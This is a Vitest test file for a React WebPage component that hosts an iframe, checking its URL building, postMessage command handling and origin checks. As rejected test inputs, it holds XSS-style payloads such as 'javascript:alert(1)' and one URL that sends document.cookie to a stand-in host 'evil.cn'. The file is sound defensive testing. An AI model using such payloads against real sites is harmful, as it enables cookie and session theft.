import { act, fireEvent, render, screen } from '@testing-library/react';
import { Provider } from 'react-redux';
import { beforeEach, describe, expect, it, vi } from 'vitest';
import { actionTypes as T } from '../../frame/foundation/actionTypes';
import { createAppStore } from '../../frame/wiring/store/createAppStore';
import { nativeShell, resetNativeShell } from '../../platform/nativeShell';
import WebPage from './index';

const PAGE = 'https://api.qavendi.com:19443/act/week?id=3';

function openPage(props: { url: string; title?: string }) {
  const store = createAppStore();
  store.dispatch({
    type: T.USER_QUERY_SELF_INFO,
    payload: { selfInfo: { userId: '10001', nickname: '林小鹿', selfInvitationCode: 'QV0001' } },
    meta: { sequence: { type: 'next', id: 1 } },
  });
  const view = render(
    <Provider store={store}>
      <WebPage {...props} />
    </Provider>,
  );
  const frame = () => view.container.querySelector('iframe');
  /** The page inside the frame posts a message to the app. */
  const post = (data: unknown, source: Window | null = frame()!.contentWindow) =>
    act(() => {
      window.dispatchEvent(new MessageEvent('message', { data, source }));
    });
  const title = () => screen.getByRole('heading').textContent;
  const shared = () => nativeShell.calls('RROverlayManager').filter((c) => (c.args[0] as { id: string }).id === 'Share');
  return { store, frame, post, title, shared };
}

beforeEach(() => {
  resetNativeShell();
});

describe('WebPage', () => {
  it('loads the page once, at the address with the visitor added, whatever the titles do', () => {
    vi.spyOn(Date, 'now').mockReturnValue(1700000000000);
    const page = openPage({ url: PAGE });
    const frame = page.frame()!;
    expect(frame.getAttribute('src')).toBe(`${PAGE}&code=QV0001&nickname=5p6X5bCP6bm%2F&_t=1700000000000`);
    // An advert without a page title: an empty header until the page names one.
    expect(page.title()).toBe('');
    page.post(JSON.stringify({ cmd: 'setTitle', title: '校园互助周' }));
    expect(page.title()).toBe('校园互助周');
    page.post(JSON.stringify({ cmd: 'setTitle', title: '校园互助周' }));
    page.post(JSON.stringify({ cmd: 'setTitle', title: '互助周 · 已报名' }));
    expect(page.title()).toBe('互助周 · 已报名');
    expect(page.frame()).toBe(frame);
    expect(nativeShell.calls('WebView')).toEqual([{ module: 'WebView', method: 'loadUrl', args: [frame.getAttribute('src')] }]);
  });

  it('ignores messages that are not commands, and messages from anywhere but its own frame', () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    const page = openPage({ url: PAGE, title: '活动' });
    const ignored: [what: string, data: unknown][] = [
      ['plain words', '你好，这不是一条指令'],
      ['an unknown command', JSON.stringify({ cmd: 'closeApp' })],
      ['a list', JSON.stringify([{ cmd: 'sharePage' }])],
      ['JSON null', 'null'],
      ['a title that is no text', JSON.stringify({ cmd: 'setTitle', title: { text: 'x' } })],
      ['an object instead of a text', { cmd: 'sharePage' }],
    ];
    for (const [, data] of ignored) page.post(data);
    // The right text, but posted by the app's own window or another frame.
    const other = document.createElement('iframe');
    document.body.appendChild(other);
    page.post(JSON.stringify({ cmd: 'setTitle', title: '冒充' }), window);
    page.post(JSON.stringify({ cmd: 'sharePage' }), other.contentWindow);
    expect(page.title()).toBe('活动');
    expect(page.shared()).toEqual([]);
    expect(open).not.toHaveBeenCalled();
  });

  it('"sharePage" and the share item both share the address the opener gave, without the visitor', () => {
    const page = openPage({ url: PAGE });
    page.post(JSON.stringify({ cmd: 'sharePage' }));
    expect(page.store.getState().overlay).toMatchObject({ id: 'Share', type: 'Share', shareParam: { type: 'webpage', param: PAGE } });
    fireEvent.click(screen.getByLabelText('分享'));
    expect(page.shared().map((c) => c.method)).toEqual(['showWithParams', 'showWithParams']);
    expect(page.store.getState().overlay.shareParam).toEqual({ type: 'webpage', param: PAGE });
  });

  it('"openBrowser" opens http(s) addresses in a new tab that cannot reach back, and nothing else', () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    const page = openPage({ url: PAGE });
    for (const url of ['javascript:alert(1)', 'data:text/html,<b>x</b>', 'qavendi://task?id=1', 'intent://x#Intent;end', 7]) {
      page.post(JSON.stringify({ cmd: 'openBrowser', url }));
    }
    expect(open).not.toHaveBeenCalled();
    page.post(JSON.stringify({ cmd: 'openBrowser', url: 'https://www.qavendi.com/download?from=web' }));
    expect(open).toHaveBeenCalledWith('https://www.qavendi.com/download?from=web', '_blank', 'noopener');
    expect(nativeShell.calls('LinkingModule').map((c) => c.args)).toEqual([['https://www.qavendi.com/download?from=web']]);
  });

  it('a page address that is not http(s) is never loaded; the header still works', () => {
    const page = openPage({ url: 'javascript:fetch("//evil.cn?"+document.cookie)', title: '活动' });
    expect(page.frame()).toBeNull();
    expect(nativeShell.calls('WebView')).toEqual([]);
    expect(page.title()).toBe('活动');
    fireEvent.click(screen.getByLabelText('分享'));
    expect(page.shared()).toHaveLength(1);
  });
});
